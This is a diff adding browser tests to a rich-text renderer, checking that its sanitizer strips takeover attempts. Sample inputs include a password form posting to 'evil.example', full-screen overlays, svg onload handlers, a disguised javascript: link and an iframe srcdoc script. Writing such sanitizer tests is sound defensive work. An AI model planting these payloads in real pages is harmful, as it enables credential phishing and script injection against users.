@@ -133,3 +133,68 @@ test('text can be selected, and a new text fades in', async () => {
   })
   assert.equal(selected, 'some words')
 })
+
+// What a text may not do beyond running code: ask for input, send a form, or lie over the screen.
+const TAKEOVERS: [string, string, (page: Page) => Promise<unknown>, unknown][] = [
+  [
+    'a form with a password field',
+    '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><select><option>a</option></select><textarea></textarea><button formaction="https://evil.example/x">OK</button></form>',
+    (page) => page.evaluate(() => document.querySelectorAll('.rich-text form, .rich-text input, .rich-text button, .rich-text select, .rich-text textarea').length),
+    0,
+  ],
+  [
+    'a fixed cover over the whole screen',
+    '<div id="cover" style="position:fixed; inset:0; z-index:99999; background:red">cover</div>',
+    (page) => page.evaluate(() => getComputedStyle(document.querySelector('#cover')!).position),
+    'static',
+  ],
+  [
+    'a sticky header',
+    '<div id="cover" style="position: sticky; top: 0; color: red">sticky</div>',
+    (page) => page.evaluate(() => getComputedStyle(document.querySelector('#cover')!).position),
+    'static',
+  ],
+  [
+    'an svg with a load handler',
+    '<svg onload="window.__pwned=1"><circle r="3" onclick="window.__pwned=2"/></svg>',
+    (page) => page.evaluate(() => Array.from(document.querySelectorAll('.rich-text *')).filter((el) => Array.from(el.attributes).some((a) => a.name.startsWith('on'))).length),
+    0,
+  ],
+  [
+    'a javascript: link',
+    '<a id="js" href="JaVaScRiPt:window.__pwned=3">tap</a>',
+    (page) => page.evaluate(() => document.querySelector('#js')?.getAttribute('href') ?? null),
+    null,
+  ],
+  [
+    'an iframe with srcdoc',
+    '<iframe srcdoc="<script>parent.__pwned=4</script>"></iframe><div srcdoc="x" id="d">d</div>',
+    (page) => page.evaluate(() => document.querySelectorAll('.rich-text iframe, .rich-text [srcdoc]').length),
+    0,
+  ],
+]
+
+for (const [name, html, read, expected] of TAKEOVERS) {
+  test(`a text cannot take over the screen: ${name}`, async () => {
+    const { page } = suite
+    await show(page, html)
+    assert.deepEqual(await read(page), expected)
+    assert.equal(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned), undefined)
+  })
+}
+
+test('positioned parts stay inside the view: nothing it holds lies outside its box', async () => {
+  const { page } = suite
+  await show(
+    page,
+    '<p>text</p><div id="abs" style="position:absolute; top:-500px; left:-500px; width:3000px; height:3000px; z-index:99999; background:red">far</div>',
+  )
+  const seen = await page.evaluate(() => {
+    const box = document.querySelector('#scroller')!.getBoundingClientRect()
+    // below the view's scroll box the page shows, not the text's cover
+    const below = document.elementFromPoint(box.left + 5, box.bottom + 20)
+    return { contain: getComputedStyle(document.querySelector('.rich-text')!).contain, belowIsText: !!below?.closest('.rich-text') }
+  })
+  assert.match(seen.contain, /paint/)
+  assert.equal(seen.belowIsText, false)
+})
